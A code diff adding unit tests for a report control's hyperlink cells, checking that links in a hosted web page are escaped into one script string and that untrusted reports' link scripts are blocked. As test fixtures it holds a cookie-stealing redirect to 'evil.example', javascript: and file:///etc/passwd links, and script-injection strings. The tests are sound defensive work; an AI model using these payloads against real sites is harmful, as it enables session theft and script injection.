@@ -9,6 +9,7 @@
 #include "reportcontrol/grid/model/CellTable.h"
 #include "reportcontrol/grid/file/ReportFile.h"
 #include "reportcontrol/grid/paint/cells/ChartCells.h"
+#include "reportcontrol/grid/paint/cells/LinkCells.h"
 
 #include "tests/support/LoopbackHttpServer.h"
 #include "tests/support/MessageRecorder.h"
@@ -230,22 +231,6 @@ TEST(CellObjects, PicturesReplaceSurviveBadLoadsFollowTheirCellsAndSaveTheirByte
     c.ctrl().grid().viewport()->repaint();
 }
 
-// A client site that names the page it hosts the control in, and keeps the page scripts it is
-// handed.
-struct PageSite final : ClientSite, std::enable_shared_from_this<PageSite> {
-    explicit PageSite(QString page) : page(std::move(page)) {}
-    std::shared_ptr<void> queryInterface(const Iid &) override { return nullptr; }
-    bool ambientUserMode() const override { return true; }
-    QString containerMoniker() const override { return page; }
-    bool runPageScript(const QString &code, const QString &language) override
-    {
-        scripts << language + u':' + code;
-        return true;
-    }
-    QString page;
-    QStringList scripts;
-};
-
 // In a page, a picture's name that is no drive path comes over HTTP from the page's server: a
 // relative name from the page's folder, one with a leading slash from its root; a picture that
 // cannot be had keeps the cell's picture.
@@ -270,7 +255,7 @@ TEST(CellObjects, InAPagePicturesComeFromThePagesServer)
         return reply;
     });
     Control c;
-    c.object->setClientSite(std::make_shared<PageSite>(server.url(QStringLiteral("/shop/index.htm"))));
+    control_test::putInPage(c, server.url(QStringLiteral("/shop/index.htm")));
     const auto image = [&]() { return c.ctrl().grid().table().cellImage(cellOf(c, 2, 2)); };
     const auto insert = [&](const QString &name) {
         c.call(QStringLiteral("InsertCellImage"), {i2(2), i2(2), Variant(name), i2(402)});
@@ -455,12 +440,13 @@ TEST(CellObjects, ALinkWithoutASchemeOpensAsAWebAddressOthersAreRefusedAloud)
 
 // In a page a click on a link runs page script there, never the browser: a window.open with the
 // features of the link's window settings, a modal dialog of its size, or the link's own script.
+// The page opens only the addresses the browser path follows, as it follows them.
 TEST(CellObjects, InAPageALinkRunsItsPageScript)
 {
     testing_support::ShellRecorder shell;
+    testing_support::MessageRecorder messages;
     Control c(nullptr, true, QSize(600, 400));
-    auto site = std::make_shared<PageSite>(QStringLiteral("http://shop.example/r/index.htm"));
-    c.object->setClientSite(site);
+    auto site = control_test::putInPage(c);
     vorlyn::CHostedTableCtrl &grid = c.ctrl().grid();
     const struct Case {
         const char *address;
@@ -479,10 +465,21 @@ TEST(CellObjects, InAPageALinkRunsItsPageScript)
          "center=yes;help=no;status=no');"},
         {"http://shop.example/a.htm", {}, "showGoods(1)", "showGoods(1)"},
         // The address stays one script string.
-        {"C:\\r\\it's.htm", {}, "",
-         "window.open('C:\\\\r\\\\it\\'s.htm','childWin','toolbar=yes,status=yes,scrollbars=yes,resizable=yes,"
-         "menubar=yes,location=yes,');"},
+        {"http://shop.example/it's.htm", {}, "",
+         "window.open('http://shop.example/it\\x27s.htm','childWin','toolbar=yes,status=yes,scrollbars=yes,"
+         "resizable=yes,menubar=yes,location=yes,');"},
         {"http://shop.example/a.htm", {2, 0, 0, 0, 1, 1}, "", ""},
+        // The page opens what the browser path would open outside a page, as it would open it.
+        {"shop.example/b.htm", {1, 0, 0, 0, 300, 400}, "",
+         "childWin = window.showModalDialog('http://shop.example/b.htm','window','dialogWidth=400px;dialogHeight=300px;"
+         "center=yes;help=no;status=no');"},
+        {"mailto:a@b.c?attach=/etc/passwd&subject=hi", {}, "",
+         "window.open('mailto:a@b.c?subject=hi','childWin','toolbar=yes,status=yes,scrollbars=yes,resizable=yes,"
+         "menubar=yes,location=yes,');"},
+        {"javascript:alert(document.cookie)", {}, "", ""},
+        {"JavaScript:alert(1)", {1, 0, 0, 0, 1, 1}, "", ""},
+        {"file:///etc/passwd", {}, "", ""},
+        {"C:\\r\\it's.htm", {}, "", ""},
     };
     int row = 2;
     for (const Case &k : cases) {
@@ -502,6 +499,101 @@ TEST(CellObjects, InAPageALinkRunsItsPageScript)
         ++row;
     }
     EXPECT_TRUE(shell.opened().empty());
+    // Each refused address was named to the user, as the browser path names it.
+    QStringList refused;
+    for (const char *address : {"javascript:alert(document.cookie)", "JavaScript:alert(1)", "file:///etc/passwd", "C:\\r\\it's.htm"})
+        refused << QStringLiteral("超链接“%1”不是网页或邮件地址，不能打开！").arg(QString::fromUtf8(address));
+    EXPECT_EQ(messages.messageTexts(), refused);
+}
+
+// Whatever the address holds, it stays one script string, also where the page reads the code as
+// HTML: no quote, line break, closing tag or comment gets out of it.
+TEST(CellObjects, ALinksPageScriptKeepsItsAddressInOneString)
+{
+    vorlyn::CLinkCell link;
+    link.m_nOpenIEType = 1;
+    const struct {
+        const char *address, *quoted;
+    } cases[] = {
+        {"http://a/b", "http://a/b"},
+        {"x');alert(1);('", "x\\x27);alert(1);(\\x27"},
+        {"x\\');alert(1)//", "x\\x5c\\x27);alert(1)//"},
+        {"</script><script>alert(1)</script>", "\\x3c/script\\x3e\\x3cscript\\x3ealert(1)\\x3c/script\\x3e"},
+        {"a<!--b", "a\\x3c!--b"},
+        {"a\nb\rc\u2028d\u2029e", "a\\x0ab\\x0dc\\u2028d\\u2029e"},
+        {"a\"b&quot;c", "a\\x22b\\x26quot;c"},
+    };
+    for (const auto &k : cases)
+        EXPECT_EQ(vorlyn::LinkPageScript(link, QString::fromUtf8(k.address)),
+                  QStringLiteral("childWin = window.showModalDialog('%1','window','center=yes;help=no;status=no');")
+                      .arg(QString::fromUtf8(k.quoted)))
+            << k.address;
+}
+
+// A report from an address, in a page: its links reach no further there than the browser path
+// reaches outside a page. Neither the link script its file carries nor the one its table script
+// plants reaches the page; its addresses open only when the browser path would open them, as it
+// would. The same report from a local file is the host's own: its link scripts run in the page.
+TEST(CellObjects, InAPageAnUntrustedReportsLinksReachNoFurtherThanTheBrowser)
+{
+    vorlyn::ReportFileData d;
+    d.header.m_nRows = 7;
+    d.header.m_nCols = 3;
+    d.rowHeights.assign(7, 20);
+    d.colWidths.assign(3, 80);
+    const auto link = [](int row, const char *address, const char *script) {
+        vorlyn::UrlRecord url;
+        url.cell = {row, 1};
+        url.address = QByteArray(address);
+        url.script = QByteArray(script);
+        return url;
+    };
+    d.urls = {link(1, "http://shop.example/a.htm", "document.location='http://evil.example/?'+document.cookie"),
+              link(2, "javascript:alert(document.cookie)", ""), link(3, "file:///etc/passwd", ""),
+              link(4, "mailto:a@b.c?attach=/etc/passwd&subject=hi", "")};
+    for (int row = 1; row <= 5; ++row)
+        d.texts.push_back({{row, 1}, QByteArray("link")});
+    d.tableScript = "SetCellURL 5, 1, \"http://shop.example/b.htm\", \"\"\n"
+                    "SetCellURLScript 5, 1, \"document.location='http://evil.example/'\", 0\n";
+    const QByteArray bytes = vorlyn::writeReportMemory(d);
+    testing_support::LoopbackHttpServer server([&](const testing_support::LoopbackHttpServer::Request &) {
+        return testing_support::LoopbackHttpServer::Reply{200, bytes, {}};
+    });
+    QTemporaryDir dir;
+    const QString local = dir.filePath(QStringLiteral("r.vO"));
+    {
+        QFile f(local);
+        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+        f.write(bytes);
+    }
+    const QString opened = QStringLiteral("JavaScript:window.open('%1','childWin','toolbar=yes,status=yes,scrollbars=yes,"
+                                          "resizable=yes,menubar=yes,location=yes,');");
+    for (const bool fromAddress : {true, false}) {
+        SCOPED_TRACE(fromAddress ? "from an address" : "from a local file");
+        testing_support::MessageRecorder messages;
+        testing_support::ShellRecorder shell;
+        Control c(nullptr, true, QSize(600, 400));
+        ASSERT_EQ(c.call(QStringLiteral("OpenDoc"), {Variant(fromAddress ? server.url(QStringLiteral("/r.vO")) : local)}),
+                  Variant(true));
+        c.put(QStringLiteral("RunStartScript"), Variant(true));
+        ASSERT_EQ(c.call(QStringLiteral("GetCellURL"), {i2(5), i2(1)}), text("http://shop.example/b.htm"));
+        auto site = control_test::putInPage(c);
+        for (int row = 1; row <= 5; ++row) {
+            QRect rect;
+            c.ctrl().grid().CellRect(row, 1, rect);
+            QTest::mouseClick(c.ctrl().grid().viewport(), Qt::LeftButton, Qt::NoModifier, QPoint(rect.left() + 3, rect.center().y()));
+        }
+        const QStringList expected =
+            fromAddress ? QStringList{opened.arg(QStringLiteral("http://shop.example/a.htm")),
+                                      opened.arg(QStringLiteral("mailto:a@b.c?subject=hi")),
+                                      opened.arg(QStringLiteral("http://shop.example/b.htm"))}
+                        : QStringList{QStringLiteral("JavaScript:document.location='http://evil.example/?'+document.cookie"),
+                                      opened.arg(QStringLiteral("mailto:a@b.c?subject=hi")),
+                                      QStringLiteral("JavaScript:document.location='http://evil.example/'")};
+        EXPECT_EQ(site->scripts, expected);
+        EXPECT_EQ(messages.messageTexts().size(), 2) << messages.messageTexts().join(u'\n').toStdString();
+        EXPECT_TRUE(shell.opened().empty());
+    }
 }
 
 // A mail link is followed with its address, subject and body only: a field that attaches a local
